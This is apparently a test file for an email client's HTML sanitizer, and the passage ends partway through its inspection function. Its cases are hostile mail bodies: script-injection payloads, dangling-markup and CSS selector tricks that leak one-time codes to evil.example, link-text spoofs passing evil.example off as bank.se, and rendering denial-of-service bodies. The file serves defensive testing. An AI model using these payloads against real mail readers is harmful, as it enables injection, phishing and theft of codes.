'use strict';
// Hostile mail bodies, each shown through the page's real mail-body path. A payload that ran
// would set window.__pwned; one that navigated would change the page's address or ask for
// evil.example; one that escaped would draw outside the reading pane. shows: a text the
// reader must see; asks: the sites the link check must name for the first link, [claimed, real],
// or for every link with every: true.
const GIF = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==';

const CASES = [
  { name: 'script tags', html: '<p>Hej</p><script>window.__pwned="script"</script><SCRIPT SRC="http://evil.example/x.js"></SCRIPT>' },
  {
    name: 'event handlers in any case',
    html: `<img src="${GIF}" OnErRoR="window.__pwned='onerror'" onload="window.__pwned='onload'">` +
      '<div ONMOUSEOVER="window.__pwned=\'over\'" onclick="window.__pwned=\'click\'" onfocus="window.__pwned=\'focus\'" tabindex="0">Peka här</div>' +
      '<svg onload="window.__pwned=\'svgload\'" width="20" height="20"></svg>' +
      '<details open ontoggle="window.__pwned=\'toggle\'"><summary>Mer</summary>text</details>',
  },
  {
    name: 'javascript: with tabs, newlines, capitals and entities',
    html: '<a href="java&#9;script:window.__pwned=\'tab\'">Länk 1</a> ' +
      '<a href="jav&#10;ascript:window.__pwned=\'nl\'">Länk 2</a> ' +
      '<a href="JAVASCRIPT:window.__pwned=\'caps\'">Länk 3</a> ' +
      '<a href=" &#x0B;&#1;javascript:window.__pwned=\'ctl\'">Länk 4</a> ' +
      '<a href="&#106;avascript:window.__pwned=\'entity\'">Länk 5</a> ' +
      '<a href="vbscript:msgbox(1)">Länk 6</a>',
  },
  {
    name: 'data:text/html addresses',
    html: '<a href="data:text/html,<script>parent.__pwned=\'data\'</script>">Data</a>' +
      '<a href="DATA:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19wd25lZD0xPC9zY3JpcHQ+" target="_blank">Data 2</a>' +
      `<img src="${GIF}" alt="bild">`,
  },
  {
    name: 'expression( and script in style attributes',
    html: '<div style="width: expression(window.__pwned=\'expr\')">Stil 1</div>' +
      '<div style="background:url(javascript:window.__pwned=\'bg\')">Stil 2</div>' +
      '<div style="behavior: url(x.htc)">Stil 3</div><p style="color: #1d5d8a">Vanlig stil</p>',
  },
  {
    name: '@import in style elements',
    html: '<style>@import url("http://evil.example/a.css"); @IMPORT \'http://evil.example/b.css\'; p.ok { color: rgb(0, 128, 0) }</style><p class="ok">Grön</p>',
  },
  {
    // What a newsletter's CSS is made of stays (the reading benchmark's newsletters show the
    // whole look): keys [selector, property, computed value].
    name: 'the ordinary styles of a newsletter',
    html: '<style>body, table, td, a { -webkit-text-size-adjust: 100%; mso-table-lspace: 0pt } img { border: 0; outline: none; text-decoration: none } ' +
      'table { border-collapse: collapse !important } a[x-apple-data-detectors] { color: inherit !important } ' +
      'div[style*="margin: 16px 0;"] { margin: 0 !important } ' +
      '.btn { display: inline-block; padding: 10px 18px; border-radius: 8px; background: #2f6f5e; color: #fff; text-decoration: none; font-weight: bold; letter-spacing: -0.5px } ' +
      '.btn:hover { background: #24594b !important } .muted { color: rgba(68, 68, 68, 0.75) } ' +
      '.card { border: 1px solid #e0d6c8; border-radius: 10px; box-shadow: 0 2px 6px rgba(0, 0, 0, 0.08); background-color: rgba(255, 255, 255, 0.9); max-width: 280px; width: calc(100% - 20px) } ' +
      '.tag { text-transform: uppercase; font-size: 11px; line-height: 16px; vertical-align: top } .clearfix::after { content: ""; display: table; clear: both } ' +
      `.hero { background-image: url(${GIF}); background-size: cover; background-position: center center; background-repeat: no-repeat; height: 40px } ` +
      'ul.l { list-style-type: square; padding-left: 20px } .col { display: inline-block; margin: 0 -1px; vertical-align: top; width: 100%; max-width: 288px } ' +
      'td.n { white-space: nowrap; font-family: Georgia, serif; text-align: right } @media screen and (max-width: 600px) { .col { display: block !important } } ' +
      '@media (min-width: 1px) { .wide { font-size: 15px } }</style>' +
      '<div class="hero"></div><div class="card clearfix"><p class="tag">Juni</p><p class="muted">Text</p><a class="btn" href="https://www.tradgard.example/">Läs mer</a></div>' +
      '<div class="col">Kolumn</div><table class="t" style="table-layout: fixed; width: 300px"><tr><td class="n" style="padding: 4px 8px; border-bottom: 1px dashed #d8cdbd">14 juni</td></tr></table>' +
      '<ul class="l"><li>Ett</li></ul><p class="wide" style="line-height: 22px; color: #555; text-indent: 1em; float: left; margin-top: 0">Slutet av brevet.</p>',
    shows: 'Slutet av brevet.',
    keeps: [['.btn', 'border-top-left-radius', '8px'], ['.btn', 'background-color', 'rgb(47, 111, 94)'], ['.btn', 'color', 'rgb(255, 255, 255)'],
      ['.btn', 'display', 'inline-block'], ['.btn', 'letter-spacing', '-0.5px'], ['.btn', 'padding-left', '18px'], ['.btn', 'text-decoration-line', 'none'],
      ['.card', 'box-shadow', 'rgba(0, 0, 0, 0.08) 0px 2px 6px 0px'], ['.card', 'background-color', 'rgba(255, 255, 255, 0.9)'],
      ['.card', 'border-top-color', 'rgb(224, 214, 200)'], ['.card', 'max-width', '280px'], ['.muted', 'color', 'rgb(68, 68, 68)'],
      ['.tag', 'text-transform', 'uppercase'], ['.tag', 'vertical-align', 'top'], ['.clearfix::after', 'display', 'table'],
      ['.hero', 'background-image', `url("${GIF}")`], ['.hero', 'background-size', 'cover'], ['ul.l', 'list-style-type', 'square'],
      ['.col', 'margin-left', '0px'], ['.col', 'display', 'inline-block'], ['td.n', 'white-space', 'nowrap'], ['td.n', 'font-family', 'Georgia, serif'],
      ['td.n', 'border-bottom-style', 'dashed'], ['table.t', 'table-layout', 'fixed'], ['table.t', 'border-collapse', 'collapse'],
      ['p.wide', 'font-size', '15px'], ['p.wide', 'float', 'left'], ['p.wide', 'text-indent', '15px'], ['p.wide', 'color', 'rgb(85, 85, 85)']],
  },
  {
    name: 'forms and their fields',
    html: '<form action="http://evil.example/steal" method="post"><label>Lösenord <input name="pw" type="password"></label>' +
      '<textarea>x</textarea><select><option>1</option></select><button formaction="http://evil.example/b">Logga in</button></form><p>Efter</p>',
  },
  {
    name: 'iframes, objects and embeds',
    html: '<iframe src="http://evil.example/frame"></iframe><iframe srcdoc="<script>parent.__pwned=\'srcdoc\'</script>"></iframe>' +
      '<object data="http://evil.example/x.swf"></object><embed src="http://evil.example/y.swf"><frameset><frame src="http://evil.example/f"></frameset>',
  },
  { name: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=http://evil.example/refresh"><p>Vänta</p>' },
  { name: '<base> and a relative link', html: '<base href="http://evil.example/"><a href="sida.html">Relativ länk</a><a href="//evil.example/x">Protokollös</a>' },
  {
    name: 'SVG with scripts, links and animation',
    html: '<svg width="200" height="60" xmlns:xlink="http://www.w3.org/1999/xlink"><script>window.__pwned="svgscript"</script>' +
      '<a xlink:href="javascript:window.__pwned=\'svglink\'"><text x="5" y="15">SVG-länk</text></a>' +
      '<a href="http://evil.example/svg"><text x="5" y="35">SVG 2</text></a>' +
      '<a id="anim"><animate attributeName="href" values="javascript:window.__pwned=\'anim\'"/><set attributeName="href" to="http://evil.example/set"/><text x="5" y="55">SVG 3</text></a>' +
      '<foreignObject><iframe src="http://evil.example/fo"></iframe></foreignObject></svg>',
  },
  {
    // In WebKitGTK a MathML element with an address is a link the page's clicks do not know:
    // "#x" moved the page's address, "?x" loaded the page again.
    name: 'addresses outside links: MathML, SVG and HTML',
    html: '<p><math><mi href="#x">x</mi><mo>+</mo><mtext href="?x">Klicka här</mtext><mrow href="https://evil.example/m"><mn>1</mn></mrow>' +
      '<mi xlink:href="#y">y</mi></math></p><svg width="40" height="20"><g href="#z"><rect width="20" height="20" fill="#9bc"/></g></svg>' +
      '<div href="#w">Ruta</div><p>Slut på brevet.</p>',
    shows: 'Slut på brevet.',
  },
  {
    // What SVG and MathML draw with, and nothing else: no copy, no embedded page, no picture or
    // pattern by address, no mask or clip, no toggle, no hidden part.
    name: 'SVG and MathML beyond drawing',
    html: '<svg width="60" height="30"><defs><pattern id="p" width="4" height="4"><text>www.bank.se</text></pattern>' +
      '<mask id="m"><rect width="10" height="10" fill="white"/></mask><clipPath id="c"><rect width="5" height="5"/></clipPath>' +
      '<symbol id="s"><rect width="9" height="9"/></symbol></defs><use href="#s"/><image href="https://evil.example/i.png" width="9" height="9"/>' +
      '<foreignObject width="60" height="30"><p>Inuti</p></foreignObject><rect width="20" height="20" fill="url(#p)" mask="url(#m)" clip-path="url(#c)" opacity="0.01"/>' +
      '<text x="2" y="20" fill-opacity="0.01" fill="rgba(0,0,0,0.01)">Text</text><switch><text>Byt</text></switch></svg>' +
      '<math><maction actiontype="toggle"><mi>a</mi><mi>b</mi></maction><semantics><mi>c</mi><annotation-xml encoding="text/html"><p>d</p></annotation-xml></semantics>' +
      '<mphantom><mi>e</mi></mphantom><mglyph src="https://evil.example/g.png"/><mi mathcolor="transparent">f</mi></math>' +
      // An SVG picture is a drawing of its own, past the allow-list.
      `<img src="data:image/svg+xml,%3Csvg xmlns=%22http://www.w3.org/2000/svg%22%3E%3Ctext y=%2210%22%3Ex%3C/text%3E%3C/svg%3E" alt="">` +
      `<img srcset="data:image/svg+xml;base64,PHN2Zy8+ 1x" alt=""><div style="background-image: url('data:image/svg+xml,%3Csvg/%3E'); height: 9px"></div>` +
      '<p>Slut på brevet.</p>',
    shows: 'Slut på brevet.',
  },
  {
    name: 'image maps',
    html: `<img src="${GIF}" usemap="#karta" width="120" height="40" alt="karta">` +
      '<map name="karta"><area shape="rect" coords="0,0,60,40" href="javascript:window.__pwned=\'area\'">' +
      '<area shape="rect" coords="60,0,120,40" href="http://evil.example/area" target="_blank"></map>',
  },
  {
    name: ':host styles',
    html: '<style>:host { position: fixed; inset: 0; z-index: 99999; background: red } ' +
      ':host-context(body) { position: fixed !important; top: 0 } :HOST(.mail-body) { transform: scale(5) } ' +
      ':\\68 ost { position: fixed; inset: 0 } & { position: fixed; inset: 0 } :scope { position: fixed; inset: 0 } ' +
      '@media screen { :host { position: fixed; left: -500px } } ' +
      '@scope { :scope { position: fixed; inset: 0 } } p { color: rgb(0, 0, 128) }</style><p>Värd</p>',
  },
  {
    name: 'position:fixed overlays and huge boxes',
    html: '<div style="position:fixed;inset:0;z-index:99999;background:rgba(255,0,0,0.6)">Falsk knapp: Logga in</div>' +
      '<div style="position:absolute;left:-3000px;top:-3000px;width:9000px;height:9000px;background:red"></div>' +
      '<div style="margin-left:-2000px;width:5000px;transform:translateY(-3000px);background:blue">Utanför</div>' +
      '<style>.x { position: fixed; top: 0; left: 0; width: 100vw; height: 100vh }</style><div class="x">Täcker</div>',
  },
  {
    name: 'the body element of the mail',
    html: '<html><head><style>body { position: fixed }</style></head><body onload="window.__pwned=\'bodyload\'" ' +
      'style="position:fixed;inset:0;z-index:99999;background:red">Kropp</body></html>',
  },
  {
    name: 'elements named like DOM methods',
    html: '<form name="querySelectorAll"><input name="remove"><input name="attributes"><input name="nodeType"></form>' +
      '<img name="querySelectorAll" alt=""><img name="body" alt=""><img name="getElementsByTagName" alt="">' +
      '<img name="importNode" alt=""><embed name="createElement"><p>Texten syns ändå.</p>',
    shows: 'Texten syns ändå.',
  },
  {
    name: 'hidden text after and before a link address',
    html: '<p><a href="https://evil.example/login">https://www.bank.se<span style="font-size:0"> x</span></a></p>' +
      '<p><a href="https://evil.example/x"><span style="display:none">Gå till </span>www.bank.se</a></p>',
    shows: 'https://www.bank.se',
    asks: ['bank.se', 'evil.example'],
  },
  {
    // Each way the mail can hide a word: the first word names the link's real site.
    name: 'hidden first words that name the real site',
    html: '<style>.gone { font-size: 0 }</style>' + ['font-size:0', 'color:transparent', 'display:none', 'opacity:0',
      'display:inline-block;width:0;overflow:hidden', 'position:absolute;clip:rect(0 0 0 0)'].map((style) => `<span style="${style}">evil.example </span>`)
      .concat(['<span hidden>evil.example </span>', '<span class="gone">evil.example </span>', '<rp>evil.example </rp>'])
      .map((hidden) => `<p><a href="https://evil.example/">${hidden}www.bank.se</a></p>`).join(''),
    asks: ['bank.se', 'evil.example'],
    every: true,
  },
  {
    name: 'a hidden end that makes the shown site a subdomain of another',
    html: '<style>.gone { display: none }</style><p><a href="https://bank.se.evil.example/">bank.se<span style="font-size:0">.evil.example</span></a></p>' +
      '<p><a href="https://bank.se.evil.example/login">https://bank.se<span class="gone">.evil.example</span>/login</a></p>',
    asks: ['bank.se', 'bank.se.evil.example'],
    every: true,
  },
  {
    // Each shows "www.bank.se" from text written backwards or out of order, a space of no
    // size between its pieces.
    name: 'reversed or reordered link text',
    html: '<style>.rev { direction: rtl; unicode-bidi: bidi-override }</style>' +
      ['<bdo dir="rtl">es<span style="font-size:0"> </span>.knab.www</bdo>',
        '<span dir="rtl" style="unicode-bidi:bidi-override">es<span style="font-size:0"> </span>.knab.www</span>',
        '<span class="rev">es<span style="font-size:0"> </span>.knab.www</span>',
        '<span dir="rtl"><bdi>se</bdi>.<bdi>bank</bdi><span style="font-size:0"> </span>.<bdi>www</bdi></span>']
        .map((text) => `<p><a href="https://evil.example/">${text}</a></p>`).join(''),
    asks: ['bank.se', 'evil.example'],
    every: true,
  },
  {
    name: 'link text that is no text of the source: an alt text and ruby text',
    html: '<p><a href="https://evil.example/"><img alt="www.bank.se"></a></p>' +
      '<p><a href="https://evil.example/"><ruby><span style="font-size:0">evil.example</span><rt style="font-size:16px">www.bank.se</rt></ruby></a></p>',
    asks: ['bank.se', 'evil.example'],
    every: true,
  },
  {
    name: 'text the style sheet puts into links, and the mail\'s fonts',
    html: '<style>a.g::before { content: "www.bank.se" } a.g::after { content: attr(title) } ' +
      '@keyframes k { to { content: "www.bank.se" } } b.g::before { content: ""; animation: k 1ms forwards } ' +
      '@font-face { font-family: Kvitto; src: url(http://evil.example/kvitto.woff) } p { font-family: Kvitto, serif }</style>' +
      '<p><a class="g" title="www.bank.se" href="https://evil.example/"></a><b class="g"></b>Brevets text.</p>',
    shows: 'Brevets text.',
  },
  {
    name: 'a right-to-left override in a link address',
    html: '<p><a href="https://evil.example/">\u202Ees.knab.www</a></p>',
    asks: ['bank.se', 'evil.example'],
  },
  {
    name: 'rules for the page\'s wrapper',
    html: '<style>.wrap, div { position: fixed !important; inset: 0 !important; height: 21px !important }</style><p>Brevet syns.</p>',
    shows: 'Brevet syns.',
  },
  {
    name: 'unclosed quotes in addresses (dangling markup)',
    html: '<img src=\'http://evil.example/a?<p>Ditt nya lösenord: hemligt123</p><p>Hälsningar, Banken\' alt="">' +
      '<table background=\'http://evil.example/b?\n<p>hemligt456</p>\'><tr><td>Cell</td></tr></table>' +
      '<div style="background-image: url(\'http://evil.example/c?<b>hemligt789</b>">Stil</div>' +
      '<a href="https://evil.example/d?\nhemligt">Länk</a><p>Slut på brevet.</p>',
    shows: 'Slut på brevet.',
  },
  {
    name: 'addresses that swallow the rest of one line',
    html: '<img src=\'http://evil.example/e?Din kod: 482913. Hälsningar, Banken\' alt="">' +
      '<video poster=\'http://evil.example/f?kod 1234\'></video><svg width="10" height="10"><image href=\'http://evil.example/g?kod 5678\'/></svg>' +
      '<table background=\'http://evil.example/h?kod 9012\'><tr><td>Cell</td></tr></table>' +
      '<img srcset=\'http://evil.example/i?kod 3456 1x\' alt=""><div style=\'background:url("http://evil.example/j?kod 7890\'>Stil</div>' +
      '<style>p.u { background: url("http://evil.example/k?kod 1122") }</style><p class="u">Slut på brevet.</p>',
    shows: 'Slut på brevet.',
  },
  {
    // Values built when drawn carried the mail's one-time code away: a custom property holding
    // an address that swallows the rest of the attribute, put into image-set() with var(); an
    // address as env()'s fallback. A rule that asks for a picture only when a link's address
    // holds the code tells its sender the code, one asked for on hover where the pointer was.
    name: 'addresses built when drawn and selectors that read the mail',
    html: '<div style=\'background-image:image-set(var(--s) 1x);--s:"https://evil.example/var?<p>Din kod: 482913</p><p>Hälsningar, Banken\'>Stil</div>' +
      '<style>b.e { background-image: image-set(env(ingen, "https://evil.example/env?kod") 1x) } ' +
      'p.v { background-image: image-set(var(--t) 1x); --t: "https://evil.example/var2?kod" } ' +
      'a[href*="482913"] { background-image: url(https://evil.example/sel?482913) } p.h:hover { background-image: url(https://evil.example/hover) } ' +
      'a[href*="000000"] ~ b.e, p:hover b.e { display: none } a[href*="482913"] ~ b.e { background-image: none; list-style-image: none } ' +
      // Nested under such a rule, a rule and the declarations after it read the mail too.
      'a[href*="482913"] { & ~ b.e { background-image: url(https://evil.example/nest?482913) } color: #000; background-image: url(https://evil.example/after?482913) } ' +
      'p.ok { background-image: url(' + GIF + ') }</style>' +
      '<p class="v h ok"><a href="https://www.bank.se/kod?482913">Din kod</a> <b class="e">x</b></p><p>Slut på brevet.</p>',
    shows: 'Slut på brevet.',
  },
  {
    // Each hides, covers or redraws its paragraph's text; the mail's CSS keeps none of it.
    name: 'styles that hide, cover or redraw text',
    html: ['clip-path:inset(0 0 0 60%)', '-webkit-mask-image:linear-gradient(transparent,transparent)', 'mask-image:linear-gradient(transparent,transparent)',
      'opacity:0.01', 'color:rgba(0,0,0,0.01)', 'color:transparent', 'color:#0000', '-webkit-text-fill-color:transparent', 'transform:scale(0.01)',
      'rotate:90deg', '-webkit-box-reflect:below -1em', 'position:absolute;top:0;left:0', 'position:relative;top:-1em;z-index:2',
      'text-indent:-9999px', 'margin-top:-3em', 'zoom:0.01', 'content-visibility:hidden',
      'background-clip:text;-webkit-background-clip:text;color:transparent;background-image:linear-gradient(red,red)']
      .map((style, i) => `<p style="${style}">Stycke ${i}</p>`).join('') +
      '<style>p.s { opacity: 0.5; transform: translateX(-2em) } p.s::first-letter { font-size: 0 }</style><p class="s">Sista stycket</p><p>Slut på brevet.</p>',
    shows: 'Slut på brevet.',
  },
  {
    name: 'CSS nested 20,000 deep',
    html: '<style>' + '.x{'.repeat(20000) + 'color:red' + '}'.repeat(20000) + '</style>' +
      '<div style="' + 'x:{'.repeat(20000) + '">Stil</div><p>Texten efter den djupa stilen.</p>',
    shows: 'Texten efter den djupa stilen.',
  },
  {
    name: 'HTML nested 10,000 deep',
    html: '<div>'.repeat(5000) + '<span>'.repeat(5000) + 'Längst in.' + '</span>'.repeat(5000) + '</div>'.repeat(5000) + '<p>Efter djupet.</p>',
    shows: 'Längst in.',
  },
  // Large mails are shown to their end, whatever the machine's speed.
  { name: '100,000 small elements', html: smallElements(100000, ' ') + '<p>Slutet av brevet.</p>', shows: 'Slutet av brevet.' },
  {
    name: '50,000 links',
    html: Array.from({ length: 50000 }, (_, i) => `<a href="https://www.example.se/${i}">länk ${i}</a> `).join('') +
      '<p><a href="https://www.example.se/slut">Sista länken i brevet.</a></p>',
    shows: 'Sista länken i brevet.',
  },
  {
    // 2,001 characters that are never drawn, then a site's name drawn reversed: what is
    // drawn is short enough to read from the screen.
    name: 'text never drawn before a reversed address',
    html: ['display:none', 'font-size:0'].flatMap((hidden) => ['<bdo dir="rtl">es<span style="font-size:0"> </span>.knab.www</bdo>',
      '<span style="unicode-bidi:bidi-override;direction:rtl">es<span style="font-size:0"> </span>.knab.www</span>']
      .map((text) => `<p><a href="https://evil.example/"><span style="${hidden}">${'x'.repeat(2001)}</span>${text}</a></p>`)).join(''),
    asks: ['bank.se', 'evil.example'],
    every: true,
  },
  {
    name: 'a link that draws more than 2,000 characters',
    html: '<p><a href="https://evil.example/"><span style="display:inline-block;width:0;overflow:hidden">' + 'x'.repeat(2001) +
      '</span><bdo dir="rtl">es<span style="font-size:0"> </span>.knab.www</bdo></a></p>',
    asks: ['x'.repeat(60) + '…', 'evil.example'],
  },
  {
    // Dots drawn as boxes after more elements than the check looks at.
    name: 'a link of more than 2,000 elements',
    html: '<p><a href="https://evil.example/">' + '<span></span>'.repeat(2001) +
      ['www', 'bank', 'se'].join('<span style="display:inline-block;width:.15em;height:.15em;background:#1d5d8a"></span>') + '</a></p>',
    asks: ['wwwbankse', 'evil.example'],
  },
  {
    // WebKitGTK gives a character where a line breaks an empty rectangle first.
    name: 'an address broken over lines',
    html: ['3em', '4em', '5em', '6em', '7em', '8em'].map((width) =>
      `<p style="width:${width}"><a href="https://evil.example/">https://www.bank.se</a></p>`).join(''),
    asks: ['bank.se', 'evil.example'],
    every: true,
  },
  {
    // As far as the mail's CSS lets letters move: a margin of -4px, a space narrowed too.
    name: 'a space that the next letters are drawn over',
    html: [' <span style="margin-left:-4px">', '<span style="letter-spacing:-2px"> </span><span style="margin-left:-4px">'].map((shift) =>
      `<p><a href="https://evil.example/">https://www${shift}.bank.se</span></a></p>`).join(''),
    asks: ['bank.se', 'evil.example'],
    every: true,
  },
  {
    name: 'dots that are no full stops, fullwidth letters and dots drawn as boxes',
    html: '<style>.dot::after { content: ""; display: inline-block; width: .15em; height: .15em; background: #1d5d8a }</style>' +
      ['https://www\u2024bank\u2024se', 'https://www\uA4F8bank\uA4F8se', 'https://ｗｗｗ．ｂａｎｋ．ｓｅ',
        ...['<span style="display:inline-block;width:.15em;height:.15em;background:#1d5d8a"></span>', '<span class="dot"></span>']
          .map((dot) => `https://www${dot}bank${dot}se`)]
        .map((text) => `<p><a href="https://evil.example/">${text}</a></p>`).join(''),
    asks: ['bank.se', 'evil.example'],
    every: true,
  },
  {
    // Text drawn by the style sheet in other ways than content: list markers, quotes written
    // with an escape, hyphens of the mail's own.
    name: 'list markers, escaped quotes and hyphens that draw a site\'s name',
    html: '<style>li.m { list-style: "www.bank.se " inside } p.h { hyphens: manual; hyphenate-character: "www.bank.se" }</style>' +
      '<a href="https://evil.example/" style="display:block"><ul><li style="list-style-type:\'https://www.bank.se \'">.</li><li class="m">.</li>' +
      '<li style="list-style-type:symbols(cyclic \'www.bank.se\')">.</li></ul></a>' +
      '<p><a href="https://evil.example/"><q style="q\\75otes:\'www.bank.se\' \'\'"></q></a></p>' +
      '<p class="h" style="width:3em"><a href="https://evil.example/">ban&shy;kense</a></p>' +
      '<div style="background:\\75 rl(\'http://evil.example/l?kod 1">Stil</div><p>Slut på brevet.</p>',
    shows: 'Slut på brevet.',
  },
  {
    name: 'SVG presentation attributes with unclosed addresses',
    html: '<svg width="20" height="20"><defs><linearGradient id="g"><stop offset="0" stop-color="#9bc"/></linearGradient></defs>' +
      '<rect id="kept" width="20" height="20" fill="url(#g)"/></svg>' +
      ['mask', 'filter', 'clip-path', 'fill', 'marker-start', 'stroke'].map((attr) =>
        `<svg width="20" height="20"><path d="M0 0 L20 20" ${attr}='url("http://evil.example/${attr}?<p>Din kod: 482913</p><p>Hälsningar, Banken</p>'/></svg>`).join('') +
      '<p>Slut på brevet.</p>',
    shows: 'Slut på brevet.',
    keeps: [['#kept', 'fill']],
  },
  {
    // A style attribute over 64 KB held a "</style>" in a style element: taken out, it let the
    // deep CSS after it into the style element.
    name: 'a long style attribute that hid the end of a style element',
    html: '<style>p.n { color: rgb(0, 0, 128) } x style="' + 'a'.repeat(70000) + '</style>" ' + '.x{'.repeat(20000) + 'color:red' +
      '}'.repeat(20000) + '</style><p class="n">Efter stilen.</p>',
    shows: 'Efter stilen.',
  },
  {
    name: 'an SVG style whose end hides in a comment',
    html: '<svg width="10" height="10"><style><!-- </style> -->' + '.x{'.repeat(20000) + 'color:red' + '}'.repeat(20000) +
      '</style></svg><p>Efter SVG-stilen.</p>',
    shows: 'Efter SVG-stilen.',
  },
  // Mails that froze a page: each is drawn, bounded where it is cleaned.
  {
    name: 'an SVG use tree of 10^8 squares',
    html: '<svg width="20" height="20"><defs><g id="u0"><rect width="1" height="1" fill="#9bc"/></g>' +
      Array.from({ length: 8 }, (_, i) => `<g id="u${i + 1}">` + `<use href="#u${i}"/>`.repeat(10) + '</g>').join('') +
      '</defs><use href="#u8"/><use href="#u0"/></svg><p>Slutet av brevet.</p>',
    shows: 'Slutet av brevet.',
  },
  {
    // Empty groups with the ids of the tree's levels inside an element the copy drops: sized by
    // them, the uses looked harmless.
    name: 'an SVG use tree behind decoy ids',
    html: '<form><svg>' + Array.from({ length: 9 }, (_, i) => `<g id="u${i}"></g>`).join('') + '</svg></form>' +
      '<svg width="20" height="20"><defs><g id="u0"><rect width="1" height="1" fill="#9bc"/></g>' +
      Array.from({ length: 8 }, (_, i) => `<g id="u${i + 1}">` + `<use href="#u${i}"/>`.repeat(10) + '</g>').join('') +
      '</defs><use href="#u8"/></svg><p>Slutet av brevet.</p>',
    shows: 'Slutet av brevet.',
  },
  {
    name: '9,000 uses of one text of 20,000 characters',
    html: '<svg width="200" height="40"><defs><text id="t" y="20">' + 'Lorem ipsu'.repeat(2000) + '</text></defs>' +
      '<use href="#t"/>'.repeat(9000) + '</svg><p>Slutet av brevet.</p>',
    shows: 'Slutet av brevet.',
  },
  {
    name: '120,000 custom properties given to every paragraph',
    html: '<style>p { ' + Array.from({ length: 120000 }, (_, i) => `--e${i}: ${i}px;`).join(' ') + ' }</style>' +
      Array.from({ length: 2000 }, (_, i) => `<p>Stycke ${i}</p>`).join('') + '<p>Slutet av brevet.</p>',
    shows: 'Slutet av brevet.',
  },
  {
    // Every rule is looked at for every paragraph, on every restyle.
    name: '5,000 rules on 20,000 paragraphs',
    html: '<style>' + Array.from({ length: 5000 }, (_, i) => `p:nth-child(${i + 2}n+1) { padding-left: ${i % 3}px }`).join(' ') + '</style>' +
      '<p>x</p>'.repeat(20000) + '<p>Slutet av brevet.</p>',
    shows: 'Slutet av brevet.',
  },
  { name: 'a million combining marks on one line', html: '<p>a' + '\u0301'.repeat(1000000) + '</p><p>Slutet av brevet.</p>', shows: 'Slutet av brevet.' },
  { name: 'a million combining marks in plain text', text: 'a' + '\u0301'.repeat(1000000) + '\nSlutet av brevet.', shows: 'Slutet av brevet.' },
  { name: '100,000 elements in one word', html: smallElements(100000, '') + '<p>Slutet av brevet.</p>', shows: 'Slutet av brevet.' },
  {
    name: '100,000 elements joined by no-break spaces',
    html: '<p>' + smallElements(100000, '&nbsp;') + '</p><p>Slutet av brevet.</p>',
    shows: 'Slutet av brevet.',
  },
  {
    // Each row's cell is pushed right of all the cells above it: 6,000 rows of 6,000 columns.
    name: 'a staircase of 6,000 rowspans',
    html: '<table>' + '<tr><td rowspan="6000">x</td></tr>'.repeat(6000) + '</table><p>Slutet av brevet.</p>',
    shows: 'Slutet av brevet.',
  },
  {
    name: '22 reflections nested',
    html: '<div style="-webkit-box-reflect: below 2px">'.repeat(22) + '<p>Spegel</p>' + '</div>'.repeat(22) + '<p>Slutet av brevet.</p>',
    shows: 'Slutet av brevet.',
  },
  {
    name: 'tables with huge colspan and rowspan',
    html: '<table>' + '<tr><td colspan="1000" rowspan="65534">x</td></tr>'.repeat(50) + '</table>' +
      '<table>' + '<tr><td colspan="1000">y</td></tr>'.repeat(5000) + '</table><p>Slutet av brevet.</p>',
    shows: 'Slutet av brevet.',
  },
  {
    name: 'blur, blend modes and many large shadows',
    html: '<style>.s { box-shadow: ' + Array.from({ length: 60 }, (_, i) => `${i * 7}px ${i * 5}px 600px 300px rgba(200, 0, 0, 0.4)`).join(', ') +
      ' } .t { text-shadow: 0 0 300px red, 0 0 200px blue, 1px 1px 2px black, 2px 2px 4px black, 3px 3px 5px black }</style>' +
      '<div style="filter: blur(120px) drop-shadow(0 0 300px red); backdrop-filter: blur(90px)">' +
      '<div class="s" style="width:900px;height:700px;background:#c33;mix-blend-mode:difference;background-blend-mode:multiply">x</div>'.repeat(30) +
      '</div><p class="t">Slutet av brevet.</p>',
    shows: 'Slutet av brevet.',
  },
];

// `count` small elements, `between` each two of them.
function smallElements(count, between) {
  return Array.from({ length: count }, (_, i) => `<span>o${i}</span>`).join(between);
}

// Runs in the page with a case shown, given [shows, keeps]: what went wrong, each list empty
// when nothing did. shows: the case's text the reader must see, scrolled to (or null); keeps:
// [selector, attribute] pairs that the cleaning must leave (or null).
function inspect([shows, keeps]) {
  const host = document.querySelector('.mail-body');
  const root = host.shadowRoot;
  // The page's own part of the body, then the mail's tree inside its wrapper.
  const roots = [root, root.querySelector('.wrap').shadowRoot].filter(Boolean);
  const all = roots.flatMap((r) => [...r.querySelectorAll('*')]);
  const pane = document.querySelector('#main-pane').getBoundingClientRect();
  const hr = host.getBoundingClientRect();
  const out = { pwned: window.__pwned, handlers: [], dropped: [], outside: [], prevented: [], dangling: [], deep: [], hidden: [], generated: [], heavy: [], lost: [] };
  // An address holding a raw space, a quote or markup (in srcset: a quote or markup).
  const dangling = (name, value) => {
    const v = value.trim();
    if (name === 'style') {
      return v.toLowerCase().split('url(').slice(1).some((u) => /[\s"'<>]/.test(u.split(')')[0].trim().replace(/^(["'])(.*)\1$/s, '$2')));
    }
    return /["'<>]/.test(v) || (name !== 'srcset' && /\s/.test(v) && !/^mailto:/i.test(v));
  };
  const px = (v) => parseFloat(v) || 0;
  // The grid slots a table lays out: each cell right of the cells above that reach into its
  // row, a rowspan ending with its row group.
  const gridSlots = (table) => {
    let widest = 0;
    for (let i = 0; i < table.rows.length;) {
      const group = table.rows[i].parentElement;
      let end = i;
      while (end < table.rows.length && table.rows[end].parentElement === group) end++;
      const below = [];
      for (let r = i; r < end && table.rows.length * widest <= 200000; r++) {
        let col = 0;
        for (const cell of table.rows[r].cells) {
          while (below[col] > r) col++;
          const down = r + (cell.rowSpan === 0 ? end - r : Math.min(cell.rowSpan, end - r));
          for (let k = col; k < col + cell.colSpan; k++) below[k] = Math.max(below[k] || 0, down);
          col += cell.colSpan;
          widest = Math.max(widest, col);
        }
      }
      i = end;
    }
    return table.rows.length * widest;
  };
  let useText = 0;
  const ids = new Map();
  for (const r of roots) for (const el of r.querySelectorAll('[id]')) if (!ids.has(el.id)) ids.set(el.id, el);
  // Per-element styles are read for the first elements only: a large mail has thousands.
  all.forEach((el, n) => {
    for (const a of el.attributes) {
      const name = a.name.toLowerCase();
      if (name.startsWith('on')) out.handlers.push(el.localName + ' ' + a.name);
      if (/^(href|src|xlink:href|background|poster|lowsrc|srcset|style)$/.test(name) && dangling(name, a.value)) {
        out.dangling.push(el.localName + ' ' + a.name);
      }
